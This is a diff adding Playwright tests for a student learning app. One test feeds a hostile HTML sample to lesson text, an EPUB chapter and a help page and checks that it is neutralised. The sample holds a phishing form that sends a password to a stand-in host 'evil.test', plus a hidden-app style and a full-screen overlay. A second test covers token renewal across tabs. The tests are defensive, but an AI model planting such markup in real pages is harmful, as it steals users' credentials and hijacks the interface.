@@ -1,0 +1,146 @@
+import { expect, test, type Page } from '@playwright/test';
+import { CONTAINER, buildEpub, packageDoc, xhtml } from '../src/features/library/testEpub';
+import { signIn } from './signIn';
+
+// What a hostile lesson, book or help page sends: a phishing form, a style that hides the app,
+// an overlay over the whole window and a button that submits elsewhere.
+const HOSTILE =
+  '<p>Read on below.</p>' +
+  '<form action="https://evil.test/steal" method="get"><input name="pw" value="secret"/>' +
+  '<button type="submit">Sign in again</button></form>' +
+  '<style>#root{display:none}</style>' +
+  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">Overlay</div>' +
+  '<button formaction="https://evil.test/x">Tap here</button>';
+
+/** Requests that left for the hostile host, and violations of the page's policy. */
+async function watch(page: Page) {
+  const evil: string[] = [];
+  page.context().on('request', (r) => {
+    if (r.url().includes('evil.test')) evil.push(r.url());
+  });
+  await page.addInitScript(() => {
+    const w = window as unknown as { __violations: string[] };
+    w.__violations = [];
+    document.addEventListener('securitypolicyviolation', (e) => {
+      w.__violations.push(`${e.violatedDirective} ${e.blockedURI}`);
+    });
+  });
+  return {
+    evil,
+    violations: () => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations),
+  };
+}
+
+/** The sink shows the text, nothing of the form, and the overlay stays inside the sink's box. */
+async function expectContained(page: Page, sink: string) {
+  const box = page.locator(sink).filter({ hasText: 'Read on below.' }).first();
+  await expect(box).toBeVisible();
+  await expect(box.locator('form, input, button, style')).toHaveCount(0);
+  await expect(page.locator('#root')).toBeVisible();
+  const overlay = box.getByText('Overlay', { exact: true });
+  await expect(overlay).toBeVisible();
+  expect(await overlay.evaluate((el) => getComputedStyle(el).position)).not.toBe('fixed');
+  const [outer, inner] = [await box.boundingBox(), await overlay.boundingBox()];
+  expect(outer && inner).toBeTruthy();
+  if (!outer || !inner) return;
+  expect(inner.x).toBeGreaterThanOrEqual(outer.x - 1);
+  expect(inner.y).toBeGreaterThanOrEqual(outer.y - 1);
+  expect(inner.x + inner.width).toBeLessThanOrEqual(outer.x + outer.width + 1);
+  const before = page.url();
+  await overlay.click();
+  await box.getByText('Tap here').click();
+  expect(page.url()).toBe(before);
+}
+
+test('hostile lesson, book and help markup submits nothing and stays in its box', async ({ page }) => {
+  test.setTimeout(60_000);
+  const seen = await watch(page);
+  await signIn(page);
+
+  await test.step('lesson text', async () => {
+    await page.route(/\/api\/v1\/student\/lessons\/7001(\?|$)/, async (route) => {
+      const reply = (await (await route.fetch()).json()) as { lesson: Record<string, unknown> };
+      reply.lesson.text_content = HOSTILE;
+      await route.fulfill({ json: reply });
+    });
+    await page.goto('/home/course/7/lesson/7001');
+    await expectContained(page, '.lesson-text');
+  });
+
+  await test.step('an EPUB chapter', async () => {
+    const files: Record<string, string> = { 'META-INF/container.xml': CONTAINER };
+    files['OEBPS/c0.xhtml'] = xhtml(
+      HOSTILE.replace('<input name="pw" value="secret"/>', '<input name="pw" value="secret"></input>'),
+    );
+    files['OEBPS/content.opf'] = packageDoc(
+      '<item id="c0" href="c0.xhtml" media-type="application/xhtml+xml"/>',
+      '<itemref idref="c0"/>',
+    );
+    const book = Buffer.from(buildEpub(files));
+    await page.route(/\/media\/books\/cells-and-life\.epub/, (route) =>
+      route.fulfill({ body: book, contentType: 'application/epub+zip' }),
+    );
+    await page.goto('/library');
+    await page
+      .getByRole('button', { name: /Cells and life/ })
+      .first()
+      .click();
+    await expectContained(page, 'section[data-chapter]');
+  });
+
+  await test.step('a help page, which shows server text as text', async () => {
+    await page.route(/\/api\/v1\/student\/help\/topics\/\d+/, (route) =>
+      route.fulfill({
+        json: { id: 1, title: 'Trap', body: HOSTILE, link: '', link_label: '', assets: [], paras: [HOSTILE] },
+      }),
+    );
+    await page.goto('/help');
+    await page.getByRole('button', { name: /Find your way around/ }).click();
+    await expect(page.getByRole('heading', { name: 'Trap' })).toBeVisible();
+    await expect(page.getByText(/Sign in again/).first()).toBeVisible();
+    await expect(page.locator('main form, main input, main style')).toHaveCount(0);
+    await expect(page.locator('#root')).toBeVisible();
+  });
+
+  expect(seen.evil).toEqual([]);
+  expect(await seen.violations()).toEqual([]);
+});
+
+test('two tabs with expired tokens renew once and both keep the session', async ({ context }) => {
+  test.setTimeout(60_000);
+  const first = await context.newPage();
+  await signIn(first);
+  const second = await context.newPage();
+  await second.goto('/home');
+  await expect(second).toHaveURL(/\/home$/);
+
+  // From now on every token issued so far is refused, as when the access token expires.
+  const stale = new Set<string>();
+  let expired = false;
+  let renewals = 0;
+  let answered = 0;
+  await context.route(/\/api\/v1\//, async (route) => {
+    const request = route.request();
+    const bearer = request.headers()['authorization'] ?? '';
+    if (request.url().includes('/auth/refresh')) renewals += 1;
+    if (!expired && bearer !== '') stale.add(bearer);
+    if (expired && stale.has(bearer)) {
+      await route.fulfill({ status: 401, json: { detail: 'Token expired or invalid' } });
+      return;
+    }
+    const reply = await route.fetch();
+    if (expired && bearer !== '' && reply.ok()) answered += 1;
+    await route.fulfill({ response: reply });
+  });
+  await first.reload();
+  await expect(first.getByRole('button', { name: 'Log out' })).toBeVisible();
+  expired = true;
+
+  await Promise.all([first.reload(), second.reload()]);
+  for (const page of [first, second]) {
+    await expect(page).toHaveURL(/\/home$/);
+    await expect(page.getByRole('button', { name: 'Log out' })).toBeVisible();
+  }
+  await expect.poll(() => answered).toBeGreaterThan(1);
+  expect(renewals).toBe(1);
+});
